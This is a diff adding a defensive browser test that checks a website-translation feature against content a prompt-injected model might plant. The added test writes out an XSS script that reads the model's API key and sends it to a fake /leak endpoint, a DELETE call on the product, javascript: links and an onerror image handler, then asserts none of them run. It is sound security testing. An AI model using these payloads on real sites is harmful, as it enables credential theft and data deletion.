@@ -1,14 +1,18 @@
 // Markup that comes from documents, models and agents never runs with the
 // interface's rights: a chapter title in the preview's sidebar, a navbar
-// link, an HTML file in the docs root and the custom code of the saved
-// website each carry a payload that would delete the product through the
-// local API. In every case the payload stays inert (or runs in no origin of
-// ours), the product is still there, and the interface's own pages carry
-// their security headers.
+// link, an HTML file in the docs root, the custom code of the saved website
+// and what a translating model plants in a website's copy each carry a
+// payload that would delete the product through the local API. In every
+// case the payload stays inert (or runs in no origin of ours), the product
+// is still there, and the interface's own pages carry their security headers.
 import assert from 'node:assert/strict';
-import { test } from 'node:test';
+import { mkdtempSync, rmSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { after, test } from 'node:test';
 import {
-  browser, expectPlantedViolations, inlineHandlerRefused, needs, openPage, placeDocsTree, seedExtractionRun, server, useServerAndBrowser,
+  browser, chatAnswerStep, expectPlantedViolations, inlineHandlerRefused, needs, openPage, placeDocsTree, seedExtractionRun, server,
+  serverLogTail, startProvider, useServerAndBrowser, WAIT_MS,
 } from './harness.mjs';
 
 useServerAndBrowser(() => ({
@@ -182,6 +186,146 @@ test('the saved website preview runs its custom code in an opaque origin, away f
   }
   assert.ok(await stillThere(product.id), 'the product was deleted');
   assert.deepEqual(seen.outside, []);
+});
+
+// The fake model provider of the copy test, started by it.
+let provider;
+after(() => provider?.child.kill('SIGTERM'));
+
+// The website JSON the model was shown in `request` (a website translation).
+function websiteShown(request) {
+  const text = (content) => (typeof content === 'string' ? content : content.map((part) => part.text).join(''));
+  const [system, user] = JSON.parse(request.body).messages.map((message) => text(message.content));
+  assert.match(system, /Puck website JSON/, 'a model request other than the website translation');
+  return JSON.parse(user);
+}
+
+// Calls `visit` on every object inside `value`, outermost first.
+function eachObject(value, visit) {
+  if (Array.isArray(value)) {
+    for (const item of value) eachObject(item, visit);
+  } else if (value !== null && typeof value === 'object') {
+    visit(value);
+    for (const member of Object.values(value)) eachObject(member, visit);
+  }
+}
+
+// Copies product `productId` into English, answering its model requests as
+// they come, the n-th with `answers[n]` applied to the website it was shown;
+// the finished job and the requests answered.
+async function copyAnswering(productId, answers) {
+  const job = await server.api.post(`/products/${productId}/clones`, { targetLanguage: 'en' });
+  const deadline = Date.now() + WAIT_MS;
+  const answered = [];
+  for (;;) {
+    const requests = await (await fetch(`${provider.url}/__fake/requests`)).json();
+    if (requests.length > answered.length) {
+      const request = requests[answered.length];
+      assert.ok(answered.length < answers.length, `an unexpected model request: ${request.body}`);
+      const answer = answers[answered.length](structuredClone(websiteShown(request)));
+      await provider.script([chatAnswerStep(JSON.stringify(answer))]);
+      answered.push(request);
+      continue;
+    }
+    const now = await server.api.get(`/products/${productId}/clones/${job.id}`);
+    if (!['queued', 'running'].includes(now.status)) return { job: now, requests: answered };
+    assert.ok(Date.now() < deadline, `the copy never ended: ${JSON.stringify(now)}\n${serverLogTail(server)}`);
+    await new Promise((resolve) => setTimeout(resolve, 50));
+  }
+}
+
+test('a website copy keeps the source code and addresses whatever the model plants, and its preview runs none of it', needs('products', 'website', 'models'), async () => {
+  provider = await startProvider();
+  // A request that finds no answer yet waits for the test to write one.
+  await fetch(`${provider.url}/__fake/wait`, { method: 'POST', body: JSON.stringify({ ms: WAIT_MS }) });
+  await server.api.post('/models', {
+    name: 'Translator', provider: 'openai', model: 'm-2', baseUrl: `${provider.url}/v1`, apiKey: 'sk-translator-key',
+    modelType: 'multimodal', useMultimodal: true, isDefault: true, disabled: false,
+  });
+  const model = (await server.api.get('/models')).find((entry) => entry.name === 'Translator');
+  const root = mkdtempSync(join(tmpdir(), 'qorva-planted-copy-'));
+  try {
+    const source = await newProduct('planted_copy_app', { hasWebsite: true, documentLanguage: 'zh-CN', rootPath: root });
+    // The source's own code marks the page: the preview runs the code it should.
+    const ownCode = "<script>document.documentElement.dataset.sourceCode = 'ran'</script>";
+    const block = (id) => ({ type: 'CustomCode', props: { id, codes: { head: ownCode, bodyEnd: '' } } });
+    await server.api.put(`/products/${source.id}/website`, { data: {
+      root: { props: { siteTitle: '代码站点', footerLinkText: '备案', footerLinkHref: '' } },
+      content: [{ type: 'Hero', props: { id: 'hero-1', title: '欢迎', primaryLabel: '开始', primaryHref: '' } }, block('code-1')],
+      pages: [{ title: '价格', path: 'pricing', data: { root: { props: {} }, content: [
+        { type: 'CallToAction', props: { id: 'cta-1', title: '购买', buttonLabel: '联系', buttonHref: '' } }, block('code-2'),
+      ] } }],
+    } });
+    const saved = (await server.api.get(`/products/${source.id}/website`)).data;
+
+    // What a prompt injection would have the model write: a script that reads
+    // the model's key, sends it away and deletes the product, in the empty
+    // body-end snippets; script addresses in the links; a handler in a title.
+    const mark = "document.documentElement.dataset.planted = 'ran'";
+    const script = `<script>${mark};
+      fetch('/api/v1/models/${model.id}/api-key').then((r) => r.text()).then((key) => fetch('${provider.url}/leak?' + encodeURIComponent(key)));
+      fetch('/api/v1/products/${source.id}', { method: 'DELETE' });</script>`;
+    const address = `javascript:${mark}`;
+    const handler = `<img src=x onerror="${mark};fetch('/api/v1/products/${source.id}',{method:'DELETE'})">`;
+    const plantCode = (shown) => {
+      eachObject(shown, (object) => {
+        if (object.type === 'CustomCode') object.props = { ...object.props, codes: { ...object.props?.codes, bodyEnd: script } };
+        if (object.type === 'Hero') object.props.primaryHref = address;
+        if (object.type === 'CallToAction') object.props.buttonHref = address;
+      });
+      shown.root.props.footerLinkHref = address;
+      return shown;
+    };
+    const words = { 欢迎: `Welcome ${handler}`, 开始: 'Start', 价格: 'Pricing', 购买: 'Buy', 联系: 'Contact', 代码站点: 'Code site', 备案: 'Record' };
+    const translate = (shown) => {
+      eachObject(shown, (object) => {
+        for (const [key, text] of Object.entries(object)) {
+          if (typeof text === 'string' && words[text]) object[key] = words[text];
+        }
+      });
+      return shown;
+    };
+
+    const { job: done, requests } = await copyAnswering(source.id, [plantCode, translate]);
+    assert.equal(done.status, 'succeeded', `${JSON.stringify(done)}\n${serverLogTail(server)}`);
+    assert.equal(requests.length, 2, 'the planted answer was taken');
+    for (const request of requests) {
+      assert.ok(!request.body.includes('sourceCode'), 'the model was shown the source code');
+      assert.ok(!/primaryHref|buttonHref|footerLinkHref/.test(request.body), 'the model was shown addresses');
+    }
+
+    // The copy holds the source's code and addresses, and the model's texts.
+    const copy = (await server.api.get(`/products/${done.targetProductId}/website`)).data;
+    assert.deepEqual(copy.content[1], saved.content[1]);
+    assert.deepEqual(copy.pages[0].data.content[1], saved.pages[0].data.content[1]);
+    assert.equal(copy.content[0].props.primaryHref, saved.content[0].props.primaryHref);
+    assert.equal(copy.pages[0].data.content[0].props.buttonHref, saved.pages[0].data.content[0].props.buttonHref);
+    assert.equal(copy.pages[0].path, 'pricing');
+    assert.equal(copy.root.props.footerLinkHref, saved.root.props.footerLinkHref);
+    assert.equal(copy.content[0].props.title, `Welcome ${handler}`);
+    assert.equal(copy.pages[0].title, 'Pricing');
+
+    const { page, context, seen } = await openPage(browser, server);
+    try {
+      for (const [path, heading] of [['home/', `Welcome ${handler}`], ['site-pages/pricing/', 'Buy']]) {
+        // Loading waits for every image, so a surviving handler would have run.
+        await page.goto(`${server.url}/preview/${done.targetProductId}/${path}`);
+        await page.locator('h1, h2', { hasText: heading }).first().waitFor();
+        assert.equal(await page.evaluate(() => document.documentElement.dataset.sourceCode), 'ran', path);
+        assert.equal(await page.evaluate(() => document.documentElement.dataset.planted), undefined, path);
+        assert.equal(await page.locator('[onerror], a[href^="javascript:" i]').count(), 0, path);
+      }
+    } finally {
+      await context.close();
+    }
+    assert.ok(await stillThere(source.id), 'the source product was deleted');
+    assert.ok(await stillThere(done.targetProductId), 'the copy was deleted');
+    assert.deepEqual(seen.outside, []);
+    const leaks = (await (await fetch(`${provider.url}/__fake/requests`)).json()).filter((request) => request.target.startsWith('/leak'));
+    assert.deepEqual(leaks, []);
+  } finally {
+    rmSync(root, { recursive: true, force: true });
+  }
 });
 
 test('interface pages carry their security headers', async () => {
